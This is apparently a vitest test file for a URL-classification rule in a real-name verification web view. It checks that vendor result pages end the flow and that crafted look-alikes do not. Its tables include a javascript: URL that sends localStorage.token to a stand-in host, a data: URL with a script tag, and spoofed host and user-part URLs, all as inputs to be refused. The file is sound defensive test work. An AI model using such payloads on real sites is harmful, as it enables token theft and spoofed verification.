/*
 * Checks how addresses met during real-name verification are sorted into success, closed, load,
 * launch or refuse. Tables of addresses run through the pure rule function: first plain cases,
 * then look-alikes that must not end the flow, then the app's return scheme and the tenant
 * sub-hosts. The flag telling whether the previous page was the vendor's is passed by hand, so no
 * web view is needed.
 */
import { describe, expect, it } from 'vitest';
import { isEsignPage, type RealNameUrlAction, type RealNameUrlRules, realNameUrlAction } from './real_name_url_rule';

/**
 * The origin is compared whole, so scheme, host and port must all match. The face host has to be
 * written in lower case, because the rule lowers only the address's host before comparing.
 */
const rules: RealNameUrlRules = { esignOrigin: 'https://esign.example.com', faceHost: 'face.credit.example.com' };

describe('realNameUrlAction', () => {
  // Each row holds the test name, the address and the expected action.
  it.each<[string, string, RealNameUrlAction]>([
    ['the result page with status=true', 'https://esign.example.com/auth/h5/result?status=true&id=9', 'success'],
    [
      'the result page with a false status keeps loading',
      'https://esign.example.com/auth/h5/result?status=false',
      'load',
    ],
    ['the result page without a status keeps loading', 'https://esign.example.com/auth/h5/result', 'load'],
    ['the closed page', 'https://esign.example.com/auth/h5/null?x=1', 'closed'],
    ['an ordinary vendor page', 'https://esign.example.com/auth/h5/index?status=true', 'load'],
    ['an Alipay address is launched, never loaded', 'alipays://platformapi/startapp?appId=1', 'launch'],
    ['a face-verification page opens outside even over https', 'https://face.credit.example.com/verify?a=1', 'launch'],
    ['the face host compared without case', 'https://FACE.credit.example.com/verify', 'launch'],
    ['a script address is refused', 'javascript:fetch("https://evil.net/?t="+localStorage.token)', 'refuse'],
    ['a data document is refused', 'data:text/html,<script>alert(1)</script>', 'refuse'],
    ['a relative address is refused', '/auth/h5/result?status=true', 'refuse'],
    ['a vendor page with a password part is refused', 'https://a:b@esign.example.com/auth/h5/index', 'refuse'],
    ['plain http opens outside', 'http://esign.example.com/auth/h5/index', 'launch'],
    ['another app scheme opens outside', 'weixin://dl/business/?t=1', 'launch'],
  ])('%s', (_name, url, action) => {
    // The flag matters only for the return scheme, which no row of this table uses, so its value
    // does not affect these results.
    expect(realNameUrlAction(url, rules, true)).toBe(action);
  });

  // Each row changes one part that a loose comparison would miss. For example, "?q=status=true"
  // parses to a key q with the value "status=true", so reading status gives null, and
  // "/auth/h5/resultx" fails because the path must be equal, not merely start alike.
  it.each<[string, string]>([
    ['another host with the result path', 'https://evil.example.net/auth/h5/result?status=true'],
    ['a look-alike host ending in the vendor host', 'https://esign.example.com.evil.net/auth/h5/result?status=true'],
    ['the vendor host in the user part', 'https://esign.example.com@evil.net/auth/h5/result?status=true'],
    ['plain http instead of https', 'http://esign.example.com/auth/h5/result?status=true'],
    ['another port', 'https://esign.example.com:8443/auth/h5/result?status=true'],
    [
      'the result address in the query of another page',
      'https://evil.net/?u=https://esign.example.com/auth/h5/result&status=true',
    ],
    ['the result address in the fragment', 'https://evil.net/#https://esign.example.com/auth/h5/result?status=true'],
    ['a longer path', 'https://esign.example.com/auth/h5/result/x?status=true'],
    ['a path that only starts alike', 'https://esign.example.com/auth/h5/resultx?status=true'],
    ['status=true only as part of another value', 'https://esign.example.com/auth/h5/result?q=status=true'],
    ['status=true only in the fragment', 'https://esign.example.com/auth/h5/result#status=true'],
    ['the return scheme inside another address', 'https://evil.net/alipayquorvel://esign?status=true'],
    ['the return scheme with another host', 'alipayquorvel://esignx?status=true'],
    ['the closed path on another host', 'https://evil.net/auth/h5/null'],
  ])('a crafted look-alike is no result: %s', (_name, url) => {
    // The flag is set to true, the more lenient value, so a row can fail to count only because of
    // its address.
    const action = realNameUrlAction(url, rules, true);
    // The rows end in different harmless actions, so the check only excludes the two that close
    // the flow.
    expect(action === 'success' || action === 'closed').toBe(false);
  });

  // Scheme and host are matched but the path is not, which is why "esign/back" still counts. A row
  // that does not count falls through to the general address decision and is launched like any
  // other app scheme.
  it.each<[string, boolean, RealNameUrlAction]>([
    ['alipayquorvel://esign?status=true', true, 'success'],
    ['alipayquorvel://esign?FACE_CALLBACK=true', true, 'success'],
    ['alipayquorvel://esign/back?status=true', true, 'success'],
    ['alipayquorvel://esign?status=false', true, 'launch'],
    ['alipayquorvel://esign?status=true', false, 'launch'],
    ['alipayquorvel://esign?FACE_CALLBACK=true', false, 'launch'],
  ])('the return scheme %s counts only after a vendor page (came from one: %s)', (url, fromEsign, action) => {
    expect(realNameUrlAction(url, rules, fromEsign)).toBe(action);
  });

  // The last column is the expected answer of isEsignPage, which looks at the origin alone: the t1
  // page with status=false is a vendor page and yet just loads.
  it.each<[string, RealNameUrlAction, boolean]>([
    ['https://t1.esign.example.com/auth/h5/result?status=true', 'success', true],
    ['https://t2.esign.example.com/auth/h5/result?flow=3&status=true', 'success', true],
    ['https://t2.esign.example.com/auth/h5/null', 'closed', true],
    ['https://t1.esign.example.com/auth/h5/result?status=false', 'load', true],
    ['https://t3.esign.example.com/auth/h5/result?status=true', 'load', false],
    ['https://t1.esign.example.com.evil.net/auth/h5/result?status=true', 'load', false],
  ])('the tenant sub-hosts end the flow like the vendor host: %s → %s', (url, action, vendorPage) => {
    // Tenants are listed one by one, not matched by parent domain, so t3 gets no vendor treatment
    // although it shares the suffix.
    const tenants = { ...rules, tenantOrigins: ['https://t1.esign.example.com', 'https://t2.esign.example.com'] };
    // Passing false shows that result pages on a listed origin count without the previous page
    // being the vendor's.
    expect(realNameUrlAction(url, tenants, false)).toBe(action);
    expect(isEsignPage(url, tenants)).toBe(vendorPage);
  });

  // With neither setting configured, the vendor and face-host comparisons are skipped, so both
  // addresses fall through to the general decision, which loads ordinary https pages.
  it('without a configured origin no address is a result', () => {
    const none = { esignOrigin: '', faceHost: '' };
    expect(realNameUrlAction('https://esign.example.com/auth/h5/result?status=true', none, false)).toBe('load');
    expect(realNameUrlAction('https://face.credit.example.com/x', none, false)).toBe('load');
  });
});

describe('isEsignPage', () => {
  // The http row fails because the scheme is part of the origin. Null and text that does not parse
  // give false instead of throwing, so callers may pass a page address they do not have yet.
  it.each<[string | null, boolean]>([
    ['https://esign.example.com/auth/h5/index', true],
    ['https://esign.example.com.evil.net/', false],
    ['http://esign.example.com/', false],
    ['not an address', false],
    [null, false],
  ])('%s → %s', (url, expected) => {
    expect(isEsignPage(url, rules)).toBe(expected);
  });
});
